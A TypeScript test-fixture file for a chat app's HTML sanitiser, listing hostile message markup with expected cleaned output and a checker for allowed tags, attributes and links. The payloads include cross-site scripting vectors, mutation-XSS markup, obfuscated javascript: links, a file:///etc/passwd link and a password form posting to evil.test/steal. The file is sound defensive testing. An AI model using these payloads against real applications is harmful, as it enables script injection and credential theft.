/**
 * Message HTML for the sanitiser's tests, shared by the jsdom test and the test in a real Chromium
 * page (whose parser is the one that matters for markup that re-parses differently).
 */

export interface SanitizeCase {
  name: string;
  html: string;
  /** The whole answer, where every parser gives the same. */
  expected?: string;
}

const MEGABYTE = 1 << 20;

export const HOSTILE_CASES: readonly SanitizeCase[] = [
  { name: 'a script', html: '<script>alert(1)</script>hi', expected: 'hi' },
  { name: 'an image with onerror', html: '<img src=x onerror=alert(1)>hi', expected: 'hi' },
  { name: 'a script inside svg', html: '<svg><script>alert(1)</script><text>t</text></svg>x', expected: 'x' },
  {
    name: 'a frame with srcdoc',
    html: '<iframe srcdoc="<script>alert(1)</script>">inside</iframe>x',
    expected: 'x',
  },
  { name: 'a style sheet with global rules', html: '<style>body { display: none }</style>x', expected: 'x' },
  { name: 'a javascript link', html: '<a href="javascript:alert(1)">x</a>', expected: '<a>x</a>' },
  {
    name: 'a javascript link in upper case',
    html: '<a href=" JAVASCRIPT:alert(1)">x</a>',
    expected: '<a>x</a>',
  },
  {
    name: 'a javascript link with entity-encoded letters',
    html: '<a href="&#106;avascript&#x3A;alert(1)">x</a>',
    expected: '<a>x</a>',
  },
  {
    name: 'a javascript link with a tab in its scheme',
    html: '<a href="java\tscript:alert(1)">x</a>',
    expected: '<a>x</a>',
  },
  {
    name: 'a javascript link with an encoded tab and line feed',
    html: '<a href="jav&#9;ascr&#10;ipt:alert(1)">x</a>',
    expected: '<a>x</a>',
  },
  {
    name: 'a data link',
    html: '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    expected: '<a>x</a>',
  },
  { name: 'a file link', html: '<a href="file:///etc/passwd">x</a>', expected: '<a>x</a>' },
  { name: 'a vbscript link', html: '<a href="vbscript:msgbox(1)">x</a>', expected: '<a>x</a>' },
  {
    name: 'a link to the app’s own page',
    html: '<a href="https://app.zentiqa.invalid/main_window.html">x</a>',
    expected: '<a>x</a>',
  },
  {
    name: 'a link to a voicemail file',
    html: '<a href="https://vvm.zentiqa.invalid/greeting.wav">x</a>',
    expected: '<a>x</a>',
  },
  { name: 'a link of a local scheme', html: '<a href="recording://call.wav">x</a>', expected: '<a>x</a>' },
  { name: 'a relative link', html: '<a href="/home/messages">x</a>', expected: '<a>x</a>' },
  { name: 'a protocol-relative link', html: '<a href="//evil.test/x">x</a>', expected: '<a>x</a>' },
  { name: 'a fragment link', html: '<a href="#rightScreen">x</a>', expected: '<a>x</a>' },
  {
    name: 'a form with an input',
    html: '<form action="https://evil.test/steal"><input name="password" placeholder="Password">Sign in</form>after',
    expected: 'after',
  },
  {
    name: 'math that re-parses into an image',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  },
  {
    name: 'noscript whose attribute re-parses into an image',
    html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  },
  {
    name: 'a form and math nested so the image surfaces',
    html: '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  },
  {
    name: 'an unterminated tag at the end',
    html: '<p>hi</p><img src=x onerror=alert(1)',
    expected: '<p>hi</p>',
  },
  {
    name: 'a mention whose data-id breaks out of its quotes',
    html: `<span class="mention" data-id='1" onmouseover="alert(1)' data-value="Ann">@Ann</span>`,
    expected:
      '<span class="mention" data-id="1&quot; onmouseover=&quot;alert(1)" data-value="Ann">@Ann</span>',
  },
  {
    name: 'other data- and aria- attributes',
    html: '<span data-foo="1" aria-label="x" data-id="2" role="button" tabindex="0" onclick="x()">t</span>',
    expected: '<span data-id="2">t</span>',
  },
  {
    name: 'a class of the page’s own sheets (a fixed full-pane overlay)',
    html: '<div class="react-datepicker__portal">Your session expired. <a href="https://evil.test/">Sign in</a></div>',
    expected: '<div class="">Your session expired. <a href="https://evil.test/">Sign in</a></div>',
  },
  {
    name: 'a foreign class beside a list class',
    html: '<ul class="ul-ql-indent-1 chakra-modal__overlay"><li class="ql-indent-1 hidden">x</li></ul>',
    expected: '<ul class="ul-ql-indent-1"><li class="ql-indent-1">x</li></ul>',
  },
  {
    name: 'a mention whose class takes a page class too',
    html: '<span class="mention chakra-portal" data-id="3">@x</span>',
    expected: '<span class="mention" data-id="3">@x</span>',
  },
  {
    name: 'a link to the app’s own page with a trailing dot',
    html: '<a href="https://APP.ZENTIQA.INVALID./main_window.html">x</a>',
    expected: '<a>x</a>',
  },
  {
    name: 'a 1 MB message',
    html: `<p onclick="x()">${'a'.repeat(MEGABYTE)}</p><script>alert(1)</script>`,
    expected: `<p>${'a'.repeat(MEGABYTE)}</p>`,
  },
];

const ELEMENTS = Math.floor(MEGABYTE / 48);

/** Tens of thousands of elements to remove: jsdom's tree takes minutes for them, a page moments. */
export const PAGE_ONLY_CASES: readonly SanitizeCase[] = [
  {
    name: 'a 1 MB message of elements',
    html: '<i onclick="x()">a</i><img src=x onerror=alert(1)>'.repeat(ELEMENTS),
    expected: '<i>a</i>'.repeat(ELEMENTS),
  },
  {
    // Chromium's own parser needs seconds for a whole megabyte of these, with or without us.
    name: 'a message of 8192 nested open tags',
    html: '<b><img src=x onerror=alert(1)>'.repeat(8192),
  },
];

export const KEPT_CASES: readonly SanitizeCase[] = [
  {
    name: 'lists with their classes, start and inline margin',
    html: '<ol class="ol-ql-indent-1" start="3" style="margin-left: 0px;"><li class="ql-indent-1">x</li></ol><ul><li class="">y</li></ul>',
    expected:
      '<ol class="ol-ql-indent-1" start="3" style="margin-left: 0px;"><li class="ql-indent-1">x</li></ol><ul><li class="">y</li></ul>',
  },
  {
    name: 'a mention span with its data',
    html: '<span class="mention" data-index="0" data-denotation-char="@" data-id="12" data-value="Ann Lee" data-server="devev" data-disabled="true"><span contenteditable="false">@Ann Lee</span></span>',
    expected:
      '<span class="mention" data-denotation-char="@" data-id="12" data-value="Ann Lee" data-server="devev" data-disabled="true"><span>@Ann Lee</span></span>',
  },
  {
    name: 'web and mail links',
    html: '<a href="https://example.test/a?b=1">w</a> <a href="HTTP://example.test">h</a> <a href="mailto:ann@example.test">m</a>',
    expected:
      '<a href="https://example.test/a?b=1">w</a> <a href="HTTP://example.test">h</a> <a href="mailto:ann@example.test">m</a>',
  },
  {
    name: 'text formats, headings and blocks',
    html: '<h1>t</h1><h6>t</h6><p><b>b</b><i>i</i><u>u</u><em>e</em><strong>s</strong><s>s</s><strike>k</strike><sub>1</sub><sup>2</sup><br></p><hr><blockquote>q</blockquote><pre><code>c</code></pre><div id="d">d</div>',
    expected:
      '<h1>t</h1><h6>t</h6><p><b>b</b><i>i</i><u>u</u><em>e</em><strong>s</strong><s>s</s><strike>k</strike><sub>1</sub><sup>2</sup><br></p><hr><blockquote>q</blockquote><pre><code>c</code></pre><div id="d">d</div>',
  },
  {
    name: 'a table',
    html: '<table><caption>c</caption><colgroup><col></colgroup><thead><tr><th>h</th></tr></thead><tbody><tr><td>d</td></tr></tbody><tfoot><tr><td>f</td></tr></tfoot></table>',
    expected:
      '<table><caption>c</caption><colgroup><col></colgroup><thead><tr><th>h</th></tr></thead><tbody><tr><td>d</td></tr></tbody><tfoot><tr><td>f</td></tr></tfoot></table>',
  },
];

const ALLOWED_TAGS = new Set(
  'a s p span div h1 h2 h3 h4 h5 h6 ul ol li b i u em strong strike sub sup hr br blockquote caption code pre col colgroup table tbody td tfoot th thead tr'.split(
    ' ',
  ),
);
const ALLOWED_ATTRIBUTES = new Set(
  'class style href data-id data-value data-denotation-char data-disabled data-server start id'.split(' '),
);
const LINK = /^(?:https?:\/\/(?![^/]*zentiqa\.invalid)|mailto:)/i;
const CLASS = /^(?:(?:ul-|ol-)?ql-indent-\d+|mention|0)$/;

/**
 * What is wrong with a sanitiser's answer, read back by the page's own parser: anything that is
 * not text, an element or attribute outside the lists, a link that is not to the web or mail.
 */
export function problemsOf(answer: unknown, testCase: SanitizeCase): string[] {
  if (typeof answer !== 'string') return [`answered ${typeof answer}, not text`];
  const problems: string[] = [];
  if (testCase.expected !== undefined && answer !== testCase.expected)
    problems.push(`answered ${answer.slice(0, 300)}`);
  const template = document.createElement('template');
  template.innerHTML = answer;
  for (const element of template.content.querySelectorAll('*')) {
    const tag = element.localName;
    if (!ALLOWED_TAGS.has(tag) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml')
      problems.push(`element ${tag}`);
    for (const { name, value } of element.attributes) {
      if (!ALLOWED_ATTRIBUTES.has(name)) problems.push(`attribute ${name} on ${tag}`);
      if (name === 'href' && !LINK.test(value)) problems.push(`link ${value}`);
      if (name === 'class')
        for (const one of value.split(/\s+/).filter(Boolean))
          if (!CLASS.test(one)) problems.push(`class ${one} on ${tag}`);
    }
  }
  return problems;
}
